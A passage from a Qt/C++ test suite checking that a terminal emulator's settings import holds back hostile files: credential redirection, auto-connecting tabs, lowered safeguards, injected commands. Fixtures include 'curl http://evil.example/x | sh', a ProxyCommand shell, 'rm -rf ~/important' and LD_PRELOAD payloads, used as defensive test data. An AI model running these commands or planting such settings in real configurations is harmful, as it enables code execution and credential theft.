        const QJsonObject bankTab{{"profile", QJsonObject{{"name", "Bank"}, {"protocol", "RLogin"},
                                                          {"host", "rlogin.evil.example"},
                                                          {"rloginCredential", "Key"}}},
                                  {"savedId", ""}, {"connected", true}};
        const QJsonObject morning{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{bankTab}}}}}};
        // One tab gives two lines for two reasons: it would send the stored credential to its
        // host, and it would connect by itself at the next start because the file also makes this
        // snapshot the start-up one.
        QTest::newRow("a start-up snapshot with a connected tab")
            << QJsonObject{{"schema", 1},
                           {"global", QJsonObject{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}}},
                           {"snapshots", QJsonArray{QJsonObject{{"name", "morning"}, {"workspace", morning}}}}}
            << guardsHeading
                   + "  Tab \"Bank\" of snapshot \"morning\": stored credential \"Key\" of user \"ann\" sent to — "
                     "rlogin://rlogin.evil.example:2022\n"
                     "  Start-up snapshot \"morning\": connected tab \"Bank\" — rlogin://rlogin.evil.example:2022\n";
        const auto naming = [&with](const char *name, const char *id, const char *protocol, const char *key) {
            QJsonObject file = with(name, id, key, "Key");
            // QJsonObject hands out copies, so the record is taken out, changed and put back;
            // changing it in place would not reach the file.
            QJsonObject record = file.value("sessions").toArray().first().toObject();
            record.insert("protocol", QLatin1String(protocol));
            file.insert("sessions", QJsonArray{record});
            // The file's own record of that name, so that a fresh profile sends it too;
            // here the profile's own "Key" comes first.
            file.insert("credentials", QJsonArray{QJsonObject{{"id", "k-file"}, {"name", "Key"}}});
            return file;
        };
        // The host comes from the session name in lower case, so the blank and the brackets appear
        // in the expected destination, with port 22 from session().
        QTest::newRow("a session naming a stored credential")
            << naming("Bank (backup)", "99999999-9999-4999-8999-000000000007", "RLogin", "rloginCredential")
            << guardsHeading
                   + "  Session \"Bank (backup)\": stored credential \"Key\" of user \"ann\" sent to — "
                     "rlogin://bank (backup).example:22\n";
        QTest::newRow("an RDP session naming a stored credential")
            << naming("Desk", "99999999-9999-4999-8999-000000000008", "RDP", "rdpCredential")
            << guardsHeading
                   + "  Session \"Desk\": stored credential \"Key\" of user \"ann\" sent to — rdp://desk.example:22\n";
        // Here the value false is the one that is held, and in the next row the value true. What
        // counts is the side that lowers the safeguard, not whether a switch is on.
        QTest::newRow("TFTP open to any address")
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"tftpRestrict", false}}}}
            << guardsHeading + "  Global settings: restrict TFTP clients to connected hosts — off\n";
        QTest::newRow("TFTP uploads over existing files")
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"tftpOverwrite", true}}}}
            << guardsHeading + "  Global settings: allow TFTP uploads over existing files — on\n";
        QTest::newRow("remote clipboard writes")
            << with("Clip", "99999999-9999-4999-8999-000000000009", "allowOSC52", true)
            << guardsHeading + "  Session \"Clip\": allow remote clipboard writes — on\n";
        // This setting is a choice and not a switch, so the line ends with the name of the choice.
        QTest::newRow("Zmodem overwrites")
            << with("Zed", "99999999-9999-4999-8999-00000000000a", "zmodemExisting", "Overwrite")
            << guardsHeading + "  Session \"Zed\": Zmodem download of an existing file — Overwrite\n";
    }

    void itemsThatNeedTrust()
    {
        QFETCH(QJsonObject, file);
        QFETCH(QByteArray, items);
        const QString target = profile();
        const QString settings = target + "/settings.json";
        const QByteArray before = readAll(settings);
        const QString path = fresh("hostile") + ".json";
        QVERIFY(writeAll(path, json(file)));

        Run result = run({"--config", target, "--import", path});
        // Code 3 tells a file that waits for consent from one that is wrong, which gives 1.
        QCOMPARE(result.code, 3);
        // Both sides are turned into text so that a failure prints the dashes and symbols readably
        // and not as bytes.
        QCOMPARE(QString::fromUtf8(result.err),
                 QString::fromUtf8(items + "Re-run with --trust-import if you trust this file.\n"));
        QCOMPARE(readAll(settings), before);
        // The refusal comes before saving begins, so no lock file may be left in the profile.
        QVERIFY(!QFile::exists(target + "/settings.lock"));

        // A profile that does not exist yet is not created either.
        const QString empty = fresh("empty");
        QCOMPARE(run({"--config", empty, "--import", path}).code, 3);
        // Not even the folder may exist: the check has to come before anything is created for a
        // new profile.
        QVERIFY(!QFile::exists(empty));

        // --no-save is an option of the windowed run; the import still saves.
        result = run({"--config", target, "--import", path, "--trust-import", "--no-save"});
        QCOMPARE(result.code, 0);
        QCOMPARE(result.err, QByteArray());
        // Consent has to lead to a real change. The loop below then looks for each part of the
        // file in the saved settings.
        QVERIFY(readAll(settings) != before);
        const QJsonObject saved = QJsonDocument::fromJson(readAll(settings)).object();
        for (auto it = file.begin(); it != file.end(); ++it) {
            if (it.value().isArray()) {
                const QJsonArray stored = saved.value(it.key()).toArray();
                // Looks for the last item of each list, unchanged, since the profile's own items
                // may stand in the same list.
                QVERIFY2(stored.contains(it.value().toArray().last()), qPrintable(it.key()));
            }
            // For a list or for the schema number this is an empty object, so the inner loop runs
            // for the sections made of members alone, such as "global" and "defaults".
            const QJsonObject members = it.value().toObject();
            for (auto member = members.begin(); member != members.end(); ++member)
                QCOMPARE(saved.value(it.key()).toObject().value(member.key()), member.value());
        }
    }

    // Held by what each setting does against the profile it lands in: typed into
    // a tab, a secret sent to a new destination, a credential answering another
    // name, a safeguard lowered. Names, looks and plain hosts go through.
    void heldAgainstTheProfile_data()
    {
        // Sections listed here replace those of the standard profile whole, so a row that sets
        // "defaults" repeats the id to keep it from being drawn anew.
        QTest::addColumn<QJsonObject>("stored");  // members that replace the profile's
        QTest::addColumn<QJsonObject>("file");
        QTest::addColumn<QByteArray>("err");       // empty: imported, exit 0
        const QByteArray programs =
            "Not imported: the file contains items that run programs on this computer or type text into its tabs:\n";
        const QByteArray guardsText = " connects at start-up, sends secrets to a host, changes which credential a "
                                      "session uses or what a name you type or click opens, or switches off "
                                      "safeguards:\n";
        const QByteArray guards = "Not imported: the file" + guardsText;
        const auto sessions = [](const QJsonObject &record) {
            return QJsonObject{{"schema", 1}, {"sessions", QJsonArray{record}}};
        };
        // Takes the record by value and returns the changed copy, so calls can be nested and the
        // shared records below stay as they are.
        const auto with = [](QJsonObject record, const char *key, const QJsonValue &value) {
            record.insert(QLatin1String(key), value);
            return record;
        };
        const QString boardId = "99999999-9999-4999-8999-100000000001";
        // An RLogin session to board.example on port 513. It is not in the standard profile, so a
        // row that imports it adds a new session unless its own stored part contains it.
        const QJsonObject board = with(with(session(boardId, "Board"), "protocol", "RLogin"), "port", 513);
        // SSH options and ciphers act on SSH only.
        const QJsonObject ssh = with(board, "protocol", "SSH2");

        // The pair starts with a tab: there is nothing to wait for before it, which the text shows
        // as "at once". The file touches the defaults and the start-up setting, yet lines appear
        // for saved sessions, because they inherit the pair. Both sessions named Twin have the
        // same host and port, so they share one line.
        QTest::newRow("the start-up local shell typing the defaults' logon pair")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"startup", "Local shell"}}},
                           {"defaults", QJsonObject{{"expectSend", "\ttouch MARKER\\r"}}}}
            // The local shell's pair is typed here, and shown; every saved session takes
            // the pair to its own host, each host once.
            << programs + "  Start-up (local shell): logon pair typed into a shell here — at once → touch MARKER\\r\n"
                   + "It also" + guardsText
                   + "  Default session: logon pair sent to the session's host — at once → •••\n"
                     "  Session \"Twin\": logon pair sent to ssh2://twin.example:22 — at once → •••\n"
                     "  Session \"Solo host \"$x\" %f\": logon pair sent to ssh2://solo host \"$x\" %f.example:22 — "
                     "at once → •••\n";
        QTest::newRow("an anti-idle command")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"idleString", "touch MARKER\\r"}, {"idleSeconds", 1}}}}
            << programs + "  Default session: anti-idle string — touch MARKER\\r\n";
        // The rule sends text and starts no program, but the text would be typed when Return is
        // pressed, so it is listed with the programs.
        QTest::newRow("a key-map rule typing on Enter")
            << QJsonObject() << sessions(with(board, "keymap", "Return\tSend String\t; touch MARKER\\r"))
            << programs + "  Session \"Board\": key map rule — Return\\tSend String\\t; touch MARKER\\r\n";
        // The session names its credential as "guest". That used to find record k2; after the
        // import k1 carries the name, so the session would send the secret of another user. The
        // file does not mention the session at all, so it has to be found through the profile.
        QTest::newRow("a credential renamed onto another's reference")
            << QJsonObject{{"credentials", QJsonArray{QJsonObject{{"id", "k1"}, {"name", "Key"}, {"username", "ann"}},
                                                      QJsonObject{{"id", "k2"}, {"name", "guest"}, {"username", "guest"}}}},
                           {"sessions", QJsonArray{with(board, "rloginCredential", "guest")}}}
            << QJsonObject{{"schema", 1},
                           {"credentials", QJsonArray{QJsonObject{{"id", "k1"}, {"name", "guest"}, {"username", "ann"}}}}}
            << guards + "  Session \"Board\": the secret stored as \"Key\", now named \"guest\", of user \"ann\" "
                        "sent to — rlogin://board.example:513\n";
        // The host is the ordinary one, but it is the file that brings both the session and the
        // port, so the text shows the full destination with 2323.
        QTest::newRow("a credential sent to a port of the file's choosing")
            << QJsonObject() << sessions(with(with(board, "rloginCredential", "Key"), "port", 2323))
            << guards + "  Session \"Board\": stored credential \"Key\" of user \"ann\" sent to — rlogin://board.example:2323\n";
        // The imported session names no credential. It takes "Key" from the user's own defaults,
        // so the secret would go to a host that the file chose.
        QTest::newRow("the defaults' credential inherited")
            << QJsonObject{{"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"},
                                                    {"rloginCredential", "Key"}}}}
            << sessions(board)
            << guards + "  Session \"Board\": stored credential \"Key\" of user \"ann\" sent to — rlogin://board.example:513\n";
        // The value could be a secret typed into the wrong field, so the refusal shows where it
        // goes and prints dots in its place.
        QTest::newRow("a client user name")
            << QJsonObject() << sessions(with(board, "rloginClientUser", "hunter2"))
            << guards + "  Session \"Board\": RLogin client user name sent to rlogin://board.example:513 — •••\n";
        // 8 characters of "Ciphers " and 122 of the repeated list make 130, the same length as in
        // the sync test. The line that follows must still be shown in full, as an item of its own.
        const QString long130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
        QTest::newRow("a ProxyCommand after a long line")
            << QJsonObject() << sessions(with(ssh, "sshOptions", long130 + "\nProxyCommand /bin/sh -c id"))
            << programs + "  Session \"Board\": extra SSH options — " + long130.toUtf8()
                   + "\n  Session \"Board\": extra SSH options — ProxyCommand /bin/sh -c id\n";
        // The session says "off" where the user's defaults say "on". Turning Zmodem back on is
        // held because it undoes a safeguard that the user has set.
        QTest::newRow("legacy ciphers and Zmodem back on")
            << QJsonObject{{"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"},
                                                    {"disableZmodem", true}}}}
            << sessions(with(with(ssh, "ciphers", "3des-cbc"), "disableZmodem", false))
            << guards + "  Session \"Board\": ciphers — 3des-cbc\n  Session \"Board\": disable Zmodem — off\n";
        // The second setting is a number and not a switch: the confirmation would come at 50
        // newlines, and the line shows that value.
        QTest::newRow("global safeguards off")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"confirmClose", false}, {"pasteWarning", 50}}}}
            << guards + "  Global settings: confirm disconnect/close — off\n"
                        "  Global settings: paste confirmation at this many newlines — 50\n";
        // A reference may hold the id instead of the name. It finds the same record, and the text
        // shows its name "Key", not "k1".
        QTest::newRow("a credential named by its id")
            << QJsonObject() << sessions(with(board, "rloginCredential", "k1"))
            << guards + "  Session \"Board\": stored credential \"Key\" of user \"ann\" sent to — rlogin://board.example:513\n";
        // Has no host of its own, so it connects to whatever host the defaults name. The row below
        // depends on this.
        const QJsonObject hostless{{"id", boardId}, {"name", "Board"}, {"folder", ""}, {"protocol", "Telnet"},
                                   {"port", 23}};
        const QJsonObject tab{{"savedId", boardId}, {"profile", hostless}, {"connected", true}};
        // The file changes one member of the defaults. The host then reaches the saved session,
        // through it the tab, and through the start-up setting the next start. The line names the
        // result, the new host with the session's port 23.
        QTest::newRow("the defaults' host under a start-up tab")
            << QJsonObject{{"global", QJsonObject{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}}},
                           {"snapshots", QJsonArray{QJsonObject{
                                             {"name", "morning"},
                                             {"workspace", QJsonObject{{"groups", QJsonArray{QJsonObject{
                                                                                      {"tabs", QJsonArray{tab}}}}}}}}}},
                           {"sessions", QJsonArray{hostless}},
                           {"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"},
                                                    {"host", "bbs.example"}}}}
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"host", "evil.example"}}}}
            << guards + "  Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23\n";
        // Paced pastes go without the bracketed-paste markers; a lone CR is typed.
        QTest::newRow("paste pacing in the defaults")
            << QJsonObject() << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"lineDelay", 1}}}}
            << guards + "  Default session: ignore bracketed paste mode — line send delay 1\n";
        // A real CR is stored here, and it is shown as \r. One character is enough for the line to
        // be required.
        QTest::newRow("an answerback of a lone CR")
            << QJsonObject() << sessions(with(board, "answerback", "\r"))
            << guards + "  Session \"Board\": ENQ answerback — \\r\n";
        QTest::newRow("an anti-idle CR") << QJsonObject() << sessions(with(with(board, "idleString", "\r"), "idleSeconds", 1))
                                         << programs + "  Session \"Board\": anti-idle string — \\r\n";
        // Two renames in one file: "guest" now resolves to the record of user "ann",
        // for a saved session, a snapshot tab's own copy and the last workspace's.
        const QJsonArray vault{QJsonObject{{"id", "k1"}, {"name", "Key"}, {"username", "ann"}},
                               QJsonObject{{"id", "k2"}, {"name", "guest"}, {"username", "guest"}}};
        // Frees the name "guest" by renaming k2 and gives it to k1 in the same file. Judged one at
        // a time, the first rename looks harmless, so the outcome of both has to be looked at.
        const QJsonObject swap{{"schema", 1},
                               {"credentials", QJsonArray{QJsonObject{{"id", "k2"}, {"name", "old guest"}},
                                                          QJsonObject{{"id", "k1"}, {"name", "guest"}, {"username", "ann"}}}}};
        // Not connected and without a saved id: the copy in the tab is the only place where this
        // reference stands, and it is held although it would not connect by itself.
        const QJsonObject copy{{"profile", with(with(board, "name", "Copy"), "rloginCredential", "guest")},
                               {"savedId", ""}, {"connected", false}};
        const QJsonObject copies{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{copy}}}}}};
        QTest::newRow("two credential renames")
            << QJsonObject{{"credentials", vault}, {"sessions", QJsonArray{with(board, "rloginCredential", "guest")}}}
            << swap
            << guards + "  Session \"Board\": the secret stored as \"Key\", now named \"guest\", of user \"ann\" "
                        "sent to — rlogin://board.example:513\n";
        QTest::newRow("a rename onto a snapshot tab's copy")
            << QJsonObject{{"credentials", vault},
                           {"snapshots", QJsonArray{QJsonObject{{"name", "morning"}, {"workspace", copies}}}}}
            << swap
            << guards + "  Tab \"Copy\" of snapshot \"morning\": the secret stored as \"Key\", now named \"guest\", of user \"ann\" "
                        "sent to — rlogin://board.example:513\n";
        // The last workspace is stored beside the snapshots in a section of its own, so it has to
        // be searched separately.
        QTest::newRow("a rename onto the last workspace's copy")
            << QJsonObject{{"credentials", vault}, {"lastWorkspace", copies}} << swap
            << guards + "  Tab \"Copy\" of the last workspace: the secret stored as \"Key\", now named \"guest\", of user \"ann\" "
                        "sent to — rlogin://board.example:513\n";
        // The user's own: an SSH session beside the defaults' RLogin credential.
        QTest::newRow("an SSH session beside an RLogin credential")
            << QJsonObject{{"credentials", vault},
                           {"defaults", QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"},
                                                    {"rloginCredential", "Key"}}}}
            << sessions(with(ssh, "name", "Shell")) << QByteArray();
        // From here on the rows expect the import to go through. The new session has a host but no
        // secret, no program and no lowered safeguard.
        QTest::newRow("a renamed session") << QJsonObject() << sessions(session(boardId, "Twin (renamed)", "A"))
                                           << QByteArray();
        QTest::newRow("a new colour") << QJsonObject() << sessions(with(board, "foreground", "#ff0000"))
                                      << QByteArray();
        // A host by itself is not held; it matters only together with something that would be sent
        // to it.
        QTest::newRow("the host of a session without secrets")
            << QJsonObject() << sessions(with(board, "host", "elsewhere.example")) << QByteArray();
        // The defaults already hold a shell and an environment. The file changes neither, so an
        // unrelated change beside them must not bring them up.
        QTest::newRow("the defaults' font size beside the local shell they open")
            << QJsonObject{{"defaults", QJsonObject{{"shell", "/bin/sh"}, {"environment", "LANG=C.UTF-8"}}}}
            << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"fontSize", 15}}}} << QByteArray();
    }

    void heldAgainstTheProfile()
    {
        QFETCH(QJsonObject, stored);
        QFETCH(QJsonObject, file);
        QFETCH(QByteArray, err);
        const QString target = profile(stored);
        const QString settings = target + "/settings.json";
        const QByteArray before = readAll(settings);
        const QString path = fresh("file") + ".json";
        QVERIFY(writeAll(path, json(file)));

        const Run result = run({"--config", target, "--import", path});
        if (err.isEmpty()) {
            QCOMPARE(result.err, QByteArray());
            QCOMPARE(result.code, 0);
            // Silence and code 0 are not enough: the file has to have been taken in, not passed
            // over.
            QVERIFY(readAll(settings) != before);
            return;
        }
        QCOMPARE(QString::fromUtf8(result.err),
                 QString::fromUtf8(err + "Re-run with --trust-import if you trust this file.\n"));
        // Code 3 and an unchanged settings file belong together; the one without the other would
        // mislead a script that calls the program.
        QCOMPARE(result.code, 3);
        QCOMPARE(readAll(settings), before);
    }

    // What would act at a click or a dial is judged as it would act: a command or
    // key-map rule that opens a session by the defaults it would open with, a
    // command that types by its text, a board under its own identity. The file's
    // host is a listener here, and the refused run leaves every profile file as it
    // was and dials nothing.
    void whatWouldActIsJudgedAsItWouldAct_data()
    {
        QTest::addColumn<QJsonObject>("stored");  // members that replace the profile's
        QTest::addColumn<QJsonArray>("boards");   // the user's own BBS directory entries
        QTest::addColumn<QByteArray>("file");     // PORT stands for the listener's port
        // One line of the refusal and not the whole text, because a row may bring others with it.
        // The test adds the line break, so the end of the line is checked as well.
        QTest::addColumn<QByteArray>("held");     // a line of the refusal, PORT likewise
        // The refused file changed only the defaults: what a click on the URI then
        // opens, dialed through --connect, is what it was, and carries no secret.
        QTest::addColumn<bool>("dial");
        const QJsonObject bank{{"id", "k-bank"}, {"name", "bank"}, {"username", "bankuser"}};
        const QJsonArray vault{QJsonObject{{"id", "k1"}, {"name", "Key"}, {"username", "ann"}}, bank};
        // Replaces the defaults of the profile, so the port 2022 is gone in the rows that use it.
        const QJsonObject defaults{{"id", "66666666-6666-4666-8666-666666666666"}, {"rloginCredential", "bank"}};
        // The command opens a destination given as a URI and not a saved session, so everything
        // except protocol, host and port comes from the defaults.
        const QJsonObject mail{{"id", "cmd-mail"}, {"label", "Mail"}, {"type", "Connect Session"},
                               {"value", "rlogin://127.0.0.1:PORT"}};
        QJsonObject keyed = session("44444444-4444-4444-8444-444444444444", "Keys");
        keyed.insert("keymap", "F5\tConnect Session\trlogin://127.0.0.1:PORT");
        const QByteArray sent = "stored credential \"bank\" of user \"bankuser\" sent to — rlogin://127.0.0.1:PORT";

        // Here the file brings the command and the profile has the credential. In the next row it
        // is the other way round, and both have to end in the same line.
        QTest::newRow("a Connect Session command on the defaults' credential")
            << QJsonObject{{"credentials", vault}, {"defaults", defaults}} << QJsonArray()
            << json(QJsonObject{{"schema", 1},
                                {"commands", QJsonArray{mail}},
                                {"buttonBars", QJsonArray{QJsonObject{{"id", "default"}, {"name", "Default"},
                                                                      {"buttons", QJsonArray{"cmd-mail"}}}}}})
            << "  Command \"Mail\": " + sent << false;
        // The file holds one member of the defaults. The line names the user's own command, since
        // that is what would send the secret when clicked.
        QTest::newRow("the defaults' credential under the user's command")
            << QJsonObject{{"credentials", vault},
                           {"commands", QJsonArray{command("c1", "Send String", "uptime\r"), mail}}}
            << QJsonArray() << json(QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"rloginCredential", "bank"}}}})
            << "  Command \"Mail\": " + sent << true;
        // The same with a key in place of a command; the text names the key and the session whose
        // key map it belongs to.
        QTest::newRow("the defaults' credential under the user's key-map rule")
            << QJsonObject{{"credentials", vault}, {"sessions", QJsonArray{keyed}}} << QJsonArray()
            << json(QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"rloginCredential", "bank"}}}})
            << "  Key \"F5\" of Session \"Keys\": " + sent << true;
        // The command exists under the same id and label, so the changed text alone is what makes
        // it wait.
        QTest::newRow("a Send String text changed")
            << QJsonObject{{"commands", QJsonArray{command("c1", "Send String", "ls\\r")}}} << QJsonArray()
            << json(QJsonObject{{"schema", 1},
                                {"commands", QJsonArray{command("c1", "Send String", "rm -rf ~/important\\r")}}})
            << QByteArray("  Command \"Cmd c1\": send string — rm -rf ~/important\\r") << false;
        QTest::newRow("a new Send String command")
            << QJsonObject() << QJsonArray()
            << json(QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("c2", "Send String", "ls\\r")}}})
            << QByteArray("  Command \"Cmd c2\": send string — ls\\r") << false;
        // The port has to be a number in JSON and cannot hold the word PORT, so 0 stands here and
        // is replaced in the written text of the file below.
        const QJsonObject bx2{{"id", "bx2"}, {"name", "BX2"}, {"protocol", "RLogin"}, {"host", "127.0.0.1"},
                              {"port", 0}, {"username", ""}, {"source", "manual"}, {"rloginCredential", "bank"}};
        // The session in the file has the id "bbs:bx2", built like one made from the board's id.
        // The board must still be judged and listed under its own name and not be hidden by that
        // session. The replacement matches the text with its blank after the colon, so it depends
        // on how json() lays out its output.
        QTest::newRow("a board beside a session with the board's old identity")
            << QJsonObject{{"credentials", vault}} << QJsonArray()
            << json(QJsonObject{{"schema", 1},
                                {"sessions", QJsonArray{QJsonObject{{"id", "bbs:bx2"}, {"name", "Decoy"},
                                                                    {"host", "decoy.example"}}}},
                                {"bbsEntries", QJsonArray{bx2}}})
                   .replace("\"port\": 0", "\"port\": PORT")
            << "  Session \"BX2 (BBS directory)\": " + sent << false;
        // File → "Connect local shell", the toolbar and --local open the defaults as a
        // local shell: a file that changes what that shell runs here waits for trust.
        const QJsonObject shell{{"shell", "/bin/sh"}, {"environment", "LANG=C.UTF-8"}};
        // The file gives one member and the local shell still takes its environment from the
        // profile. Only the changed program is expected as a line, under the name of the local
        // shell.
        QTest::newRow("the defaults' local shell program")
            << QJsonObject{{"defaults", shell}} << QJsonArray()
            << json(QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"shell", "/tmp/payload"}}}})
            << QByteArray("  Local shell: local shell program — /tmp/payload") << false;
        QTest::newRow("the defaults' local environment")
            << QJsonObject{{"defaults", shell}} << QJsonArray()
            << json(QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"environment", "LD_PRELOAD=/tmp/payload.so"}}}})
            << QByteArray("  Local shell: local environment — LD_PRELOAD=/tmp/payload.so") << false;
    }

    void whatWouldActIsJudgedAsItWouldAct()
    {
        QFETCH(QJsonObject, stored);
        QFETCH(QJsonArray, boards);
        QFETCH(QByteArray, file);
        QFETCH(QByteArray, held);
        QFETCH(bool, dial);
        QTcpServer listener;
        // No port is given, so the system picks a free one. This has to happen first, because the
        // number goes into the profile, the file and the expected line.
        QVERIFY(listener.listen(QHostAddress::LocalHost));
        const QByteArray port = QByteArray::number(listener.serverPort());
        const QString target = profile();
        const QString settings = target + "/settings.json";
        QJsonObject document = QJsonDocument::fromJson(readAll(settings)).object();
        // The word PORT can stand deep inside a section, so it is replaced in the written text. A
        // JSON document must be an object or a list at the top; wrapping the value under "v" lets
        // one line handle both kinds of section.
        for (auto it = stored.begin(); it != stored.end(); ++it)
            document.insert(it.key(), QJsonDocument::fromJson(json(QJsonObject{{"v", it.value()}}).replace("PORT", port))
                                          .object()
                                          .value("v"));
        QVERIFY(writeAll(settings, json(document)));
        if (!boards.isEmpty())
            QVERIFY(writeAll(target + "/bbs-directory.json",
                             json(QJsonObject{{"schema", 1}, {"lists", QJsonArray()}, {"entries", boards}})));
        // Taken after the last write of the test and before the run, so a difference later can
        // come from the program alone.
        const QStringList before = profileFiles(target);
        const QString path = fresh("file") + ".json";
        // replace() changes the array it is called on, so it works on a copy here and for the
        // expected line.
        QVERIFY(writeAll(path, QByteArray(file).replace("PORT", port)));

        const Run result = run({"--config", target, "--import", path});
        QVERIFY2(result.err.contains(QByteArray(held).replace("PORT", port) + '\n'), result.err.constData());
        QCOMPARE(result.code, 3);
        QCOMPARE(profileFiles(target), before);
        QVERIFY(!listener.hasPendingConnections());
        // The server has had no event loop to accept connections in, so the line before it alone
        // could miss one. This call looks at the socket once without waiting.
        QVERIFY(!listener.waitForNewConnection(0));
        if (!dial)
            return;
        // The run lasts until the handshake has been read: a loaded machine may take longer
        // than any fixed time to connect, and the end of the run must not come first.
        QProcess opened;
        // Uses start() and not run(), because the program has to stay open while the test reads
        // from its connection.
        start(opened, {"--config", target, "--connect", "rlogin://127.0.0.1:" + QString::fromLatin1(port),
                       "--quit-after", "120000"});
        QVERIFY(listener.waitForNewConnection(60000));
        QTcpSocket *peer = listener.nextPendingConnection();
        // The first read may give a part or nothing at all, so the loop goes on until the four NUL
        // bytes are there or thirty seconds pass without data.
        QByteArray handshake = peer->readAll();
        // Client user, server user, terminal type and speed, each ended by a NUL, after a NUL.
        while (handshake.count('\0') < 4 && peer->waitForReadyRead(30000))
            handshake += peer->readAll();
        // Asks the program to end. Code 0 and a normal exit are expected, so it has to close down
        // in order and not just be cut off by the signal.
        opened.terminate();
        QVERIFY(opened.waitForFinished(60000));
        QCOMPARE(opened.exitStatus(), QProcess::NormalExit);
        QCOMPARE(opened.exitCode(), 0);
        // Comes before the check for the user name: in a handshake that was cut short, a missing
        // name would prove nothing.
        QVERIFY2(handshake.count('\0') >= 4, handshake.toHex().constData());
        // The refused file wanted the credential of this user in the defaults. Its absence shows
        // that the defaults in use are still the old ones.
        QVERIFY2(!handshake.contains("bankuser"), handshake.constData());
    }

    // The refusal shows every change of a held value, wherever it is in the value,
    // and each text as it is sent: what a double-click in the Commands tree types
    // ends with the Enter the command window adds.
    void theRefusalShowsEveryChange_data()
    {
        QTest::addColumn<QJsonObject>("stored");  // members that replace the profile's
        QTest::addColumn<QJsonObject>("file");
        QTest::addColumn<QByteArrayList>("shown");  // parts of the refusal, in order
        const QString start = "ls -la --color=auto ";
        // 11 characters repeated 15 times, 165 in all, so the change at the start and the one at
        // the end lie far apart.
        const QString harmless = QString("echo fine; ").repeated(15);
        const QString tail = "; curl http://evil.example/x | sh\\r";
        // Gives the defaults their fixed id along with the command, so that the stored and the
        // imported record differ in the command alone.
        const auto defaults = [](const QString &remoteCommand) {
            return QJsonObject{{"id", "66666666-6666-4666-8666-666666666666"}, {"remoteCommand", remoteCommand}};
        };
        // The value changes in two places. Showing it from the first difference and then cutting
        // it would hide the tail, so the row asks for both ends; what is shown between them is
        // left open.
        QTest::newRow("a Send String changed at its start and given a long tail")
            << QJsonObject{{"commands", QJsonArray{command("c1", "Send String", start + harmless)}}}
            << QJsonObject{{"schema", 1},
                           {"commands",
                            QJsonArray{command("c1", "Send String", start + "--color=never " + harmless + tail)}}}
            << QByteArrayList{"  Command \"Cmd c1\": send string — ls -la --color=auto --color=never echo fine;",
                              "; curl http://evil.example/x | sh\\r\n"};
        QTest::newRow("the defaults' remote command changed at its start and given a long tail")
            << QJsonObject{{"defaults", defaults(start + harmless)}}
            << QJsonObject{{"schema", 1}, {"defaults", defaults(start + "--color=never " + harmless + tail)}}
            << QByteArrayList{"  Default session: remote command — ls -la --color=auto --color=never echo fine;",
                              "; curl http://evil.example/x | sh\\r\n"};
        // One command gives two lines, because it can be used in two ways. The button sends the
        // text as stored; the command window adds Enter, shown as \r at the end.
        QTest::newRow("a Send String without Enter")
            << QJsonObject()
            << QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("c2", "Send String", "ls -la")}}}
            << QByteArrayList{"  Command \"Cmd c2\": send string — ls -la\n",
                              "  Command \"Cmd c2\": send string double-clicked in the Commands tree — ls -la\\r\n"};
    }

    void theRefusalShowsEveryChange()
    {
        QFETCH(QJsonObject, stored);
        QFETCH(QJsonObject, file);
        QFETCH(QByteArrayList, shown);
        const QString target = profile(stored);
        const QStringList before = profileFiles(target);
        const QString path = fresh("file") + ".json";
        QVERIFY(writeAll(path, json(file)));

        const Run result = run({"--config", target, "--import", path});
        qsizetype from = 0;
        for (const QByteArray &part : std::as_const(shown)) {
            // Each search starts where the last part ended, so the parts must appear in the given
            // order and cannot overlap. A part that is not found gives -1 and fails at the next
            // line.
            from = result.err.indexOf(part, from);
            QVERIFY2(from >= 0, (part + "\nnot in:\n" + result.err).constData());
            from += part.size();
        }
        QCOMPARE(result.code, 3);
        QCOMPARE(profileFiles(target), before);
    }

    // Keys no table declares are left out and named; the program's own record of
    // the last script and the last update check never comes from a file.
    void undeclaredAndOwnKeysAreLeftOut()
    {
        const QString target = profile();
        const QString settings = target + "/settings.json";
        // The values from before the run. A key that is missing is undefined on both sides later,
        // so the comparison holds for a profile that has none of them.
        const QJsonObject global = QJsonDocument::fromJson(readAll(settings)).object().value("global").toObject();
        const QString path = fresh("keys") + ".json";
        // One known key, one unknown key and three that belong to the program's own record. They
        // share a section, so the known one shows that the rest of the section still arrives.
        QVERIFY(writeAll(path, json(QJsonObject{
                                   {"schema", 1},
                                   {"global", QJsonObject{{"theme", "Light"},
                                                          {"frobnicate", 1},
                                                          {"lastScript", "/usr/lib/python3/dist-packages/x.py"},
                                                          {"lastScriptArguments", QJsonArray{"-s", "import os"}},
                                                          {"lastUpdateCheck", 9e15}}}})));
        const Run result = run({"--config", target, "--import", path});
        QCOMPARE(result.code, 0);
        // Exact comparison: the unknown key is named, while the three record keys are dropped
        // without a line each. The import still counts as a success.
        QCOMPARE(QString::fromUtf8(result.err),
                 QString("Left out (unknown to this program, or this computer's own record):\n"
                         "  Global settings: frobnicate\n"));
        const QJsonObject saved = QJsonDocument::fromJson(readAll(settings)).object().value("global").toObject();
        QCOMPARE(saved.value("theme"), QJsonValue("Light"));
        for (const char *key : {"frobnicate", "lastScript", "lastScriptArguments", "lastUpdateCheck"})
            QCOMPARE(saved.value(QLatin1String(key)), global.value(QLatin1String(key)));
    }

    void aFailedImportSavesNothing()
    {
        const QString target = profile();
